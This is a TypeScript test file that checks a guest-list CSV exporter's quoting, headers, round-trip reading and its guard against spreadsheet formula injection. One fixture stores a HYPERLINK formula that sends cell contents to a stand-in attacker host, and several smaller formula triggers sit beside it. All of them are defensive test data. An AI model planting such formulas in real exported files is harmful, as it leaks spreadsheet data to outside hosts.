/*
 * Checks the CSV export of stored attendees from both ends: the exact text it writes, and that
 * this text read back yields the stored members again. The round trip chains export, reading and
 * diff, so a disagreement about headers, quoting or the formula guard shows up there.
 */
import { describe, expect, it } from 'vitest';
import {
  diffGuestList,
  exportGuestListCsv,
  GUEST_MEMBERS,
  readGuestList,
  type ExistingAttendee,
  type HeaderLanguage,
} from '../../src/guest-list/guest-list.ts';
import { guardFormula } from '../../src/guest-list/guest-list-export.ts';

const entries: ExistingAttendee[] = [
  {
    _id: 'a',
    members: {
      Email: 'an@example.org',
      firstName: 'Zoé',
      lastName: "D'Hondt",
      Company: 'Claes, Zonen & "Co"',
      Language: 'nl',
      toEvent: 't',
    },
  },
  {
    _id: 'b',
    members: {
      Email: '-bo@example.org',
      Company: '=HYPERLINK("http://evil.example/?"&A1)',
      Position: '+32 470',
      toEvent: 't',
    },
  },
  { _id: 'c', members: { Email: 'cy@example.org', firstName: '@SUM(1)', lastName: 'Two\r\nlines', toEvent: 't' } },
];

describe('exporting the attendee list as CSV', () => {
  it('writes RFC 4180 with a byte order mark, CRLF, quotes where needed and formulas neutralised', () => {
    // The guard's apostrophe ends up inside the quotes, as entry b's company shows. Members an
    // entry lacks become empty fields, and toEvent gets no column.
    const csv = exportGuestListCsv(entries, { members: GUEST_MEMBERS });
    expect(csv).toBe(
      '\uFEFFE-mail,First name,Last name,Company,Position,Language\r\n' +
        'an@example.org,Zoé,D\'Hondt,"Claes, Zonen & ""Co""",,nl\r\n' +
        '\'-bo@example.org,,,"\'=HYPERLINK(""http://evil.example/?""&A1)",\'+32 470,\r\n' +
        'cy@example.org,\'@SUM(1),"Two\r\nlines",,,\r\n',
    );
  });

  it('writes ";" and Dutch headers on request, the stored members by default', () => {
    expect(exportGuestListCsv(entries.slice(0, 1), { delimiter: ';', headers: 'nl' })).toBe(
      '\uFEFFE-mailadres\r\nan@example.org\r\n',
    );
    // Columns keep their fixed order: Company is asked for first, yet the address leads. With no
    // entries, the header line is still written.
    expect(exportGuestListCsv([], { delimiter: ';', headers: 'fr', members: ['Company', 'Email'] })).toBe(
      '\uFEFFAdresse e-mail;Société\r\n',
    );
  });

  // Only the first character decides, so "a=b" stays as it is and a text that already starts with
  // an apostrophe gets no second one.
  it.each<[string, string]>([
    ['=1+1', "'=1+1"],
    ['+32', "'+32"],
    ['-2', "'-2"],
    ['@A1', "'@A1"],
    ['\tx', "'\tx"],
    ['\rx', "'\rx"],
    ['a=b', 'a=b'],
    ["'=already", "'=already"],
    ['', ''],
  ])('guards %j as %j', (text, guarded) => {
    expect(guardFormula(text)).toBe(guarded);
  });

  it.each<[',' | ';', HeaderLanguage]>([
    [',', 'en'],
    [';', 'nl'],
    [';', 'fr'],
  ])('reads back unchanged with %j and %s headers', async (delimiter, headers) => {
    const readable = entries.filter((entry) => entry._id !== 'c'); // a line break is no valid name
    const csv = exportGuestListCsv(readable, { delimiter, headers, members: GUEST_MEMBERS });
    const reading = await readGuestList(Buffer.from(csv, 'utf8'));
    expect(reading.ok).toBe(true);
    if (!reading.ok) return;
    expect(reading.delimiter).toBe(delimiter);
    expect(reading.columns.map((c) => c.member)).toEqual(GUEST_MEMBERS);
    expect(reading.rows.map((row) => row.members)).toEqual(
      readable.map(({ members: { toEvent: _trip, ...rest } }) => rest),
    );
    expect(diffGuestList(reading, readable, { members: GUEST_MEMBERS })).toMatchObject({
      added: [],
      changed: [],
      removed: [],
    });
  });
});
